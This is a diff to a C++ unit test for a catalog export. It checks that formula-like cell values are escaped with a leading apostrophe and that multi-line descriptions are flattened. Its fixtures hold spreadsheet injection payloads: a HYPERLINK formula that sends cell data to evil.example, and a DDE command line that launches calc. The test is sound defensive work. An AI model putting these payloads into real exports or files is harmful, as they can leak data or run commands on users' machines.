@@ -217,7 +217,7 @@ TEST_F(ExportCatalogs, FormulasAndLineBreaksReadBackAsTexts) {
     const char* quantity;
   } products[] = {{"-2+3", "=HYPERLINK(\"http://evil.example/?leak=\"&A1,\"Click\")",
                    "<p>First line</p><p>Second \"line\"</p>", "-5"},
-                  {"@SUM(A1:A9)", "+cmd|' /C calc'!A0", "<p>Only one; line, here</p>", "12"}};
+                  {"@SUM(A1:A9)", "+cmd|' /C calc'!A0\nand a second line", "<p>Only one; line, here</p>", "12"}};
   for (int i = 0; i < 2; ++i) {
     TXMLTag* shop = items[i]->FindTag("shopinfo", true);
     shop->WriteString("reference", products[i].reference);
@@ -242,13 +242,14 @@ TEST_F(ExportCatalogs, FormulasAndLineBreaksReadBackAsTexts) {
     for (const QStringList& row : rows) EXPECT_EQ(row.size(), 9) << row.join('|').toStdString();
     EXPECT_EQ(rows[1][0], "'-2+3");
     EXPECT_EQ(rows[1][1], "'=HYPERLINK(\"http://evil.example/?leak=\"&A1,\"Click\")");
-    EXPECT_TRUE(rows[1][4].contains("First line\r\n")) << rows[1][4].toStdString();
-    EXPECT_TRUE(rows[1][4].endsWith("Second \"line\"")) << rows[1][4].toStdString();
+    // The long description is the text of its paragraphs, on one line.
+    EXPECT_EQ(rows[1][4], "First line Second \"line\"");
     // Plain numbers, a negative one too, stay numbers.
     EXPECT_EQ(rows[1][2], "9.90");
     EXPECT_EQ(rows[1][7], "-5");
     EXPECT_EQ(rows[2][0], "'@SUM(A1:A9)");
-    EXPECT_EQ(rows[2][1], "'+cmd|' /C calc'!A0");
+    // A title over two lines stays one value of its product's row.
+    EXPECT_EQ(rows[2][1], "'+cmd|' /C calc'!A0 and a second line");
     EXPECT_EQ(rows[2][4], "Only one; line, here");
     EXPECT_EQ(rows[3][0], "ECO");
   }
